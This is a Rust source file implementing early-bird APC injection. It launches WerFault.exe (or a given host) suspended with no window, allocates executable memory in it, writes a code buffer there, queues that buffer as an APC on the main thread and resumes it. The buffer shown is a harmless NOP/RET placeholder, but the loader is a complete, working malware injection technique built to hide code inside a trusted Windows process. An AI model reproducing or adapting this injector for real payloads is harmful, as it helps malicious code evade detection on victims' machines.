//! Starts a host suspended, writes a code buffer into it and queues an APC
//! on its main thread before letting it run (early-bird injection).

mod loader;

use loader::{wide, Handle, Owned};
use std::ffi::c_void;
use std::ptr::null_mut;

#[repr(C)]
struct StartupInfo {
    cb: u32,
    rest: [usize; 12],
}

#[repr(C)]
#[derive(Default)]
struct ProcessInformation {
    process: usize,
    thread: usize,
    pid: u32,
    tid: u32,
}

#[link(name = "kernel32")]
extern "system" {
    fn CreateProcessW(app: *const u16, cmd: *mut u16, pa: *mut c_void, ta: *mut c_void, inherit: i32, flags: u32,
                      env: *mut c_void, dir: *const u16, si: *mut StartupInfo, pi: *mut ProcessInformation) -> i32;
    fn VirtualAllocEx(p: Handle, at: *mut c_void, size: usize, kind: u32, protect: u32) -> *mut c_void;
    fn WriteProcessMemory(p: Handle, at: *mut c_void, from: *const c_void, size: usize, done: *mut usize) -> i32;
    fn QueueUserAPC(f: *mut c_void, thread: Handle, data: usize) -> u32;
    fn ResumeThread(thread: Handle) -> u32;
}

const CODE: [u8; 4] = [0x90, 0x90, 0x90, 0xC3];
const CREATE_SUSPENDED: u32 = 0x4;
const CREATE_NO_WINDOW: u32 = 0x0800_0000;

fn main() {
    if !loader::armed() {
        return;
    }
    let host = std::env::args().nth(1).unwrap_or_else(|| r"C:\Windows\System32\WerFault.exe".into());
    let mut cmd = wide(&host);
    let mut si = StartupInfo { cb: std::mem::size_of::<StartupInfo>() as u32, rest: [0; 12] };
    let mut pi = ProcessInformation::default();
    let ok = unsafe {
        CreateProcessW(std::ptr::null(), cmd.as_mut_ptr(), null_mut(), null_mut(), 0,
                       CREATE_SUSPENDED | CREATE_NO_WINDOW, null_mut(), std::ptr::null(), &mut si, &mut pi)
    };
    if ok == 0 {
        std::process::exit(1);
    }
    let process = Owned(pi.process as Handle);
    let thread = Owned(pi.thread as Handle);
    unsafe {
        let at = VirtualAllocEx(process.0, null_mut(), CODE.len(), 0x3000, 0x40);
        if at.is_null() {
            std::process::exit(1);
        }
        WriteProcessMemory(process.0, at, CODE.as_ptr().cast(), CODE.len(), null_mut());
        QueueUserAPC(at, thread.0, 0);
        ResumeThread(thread.0);
    }
}
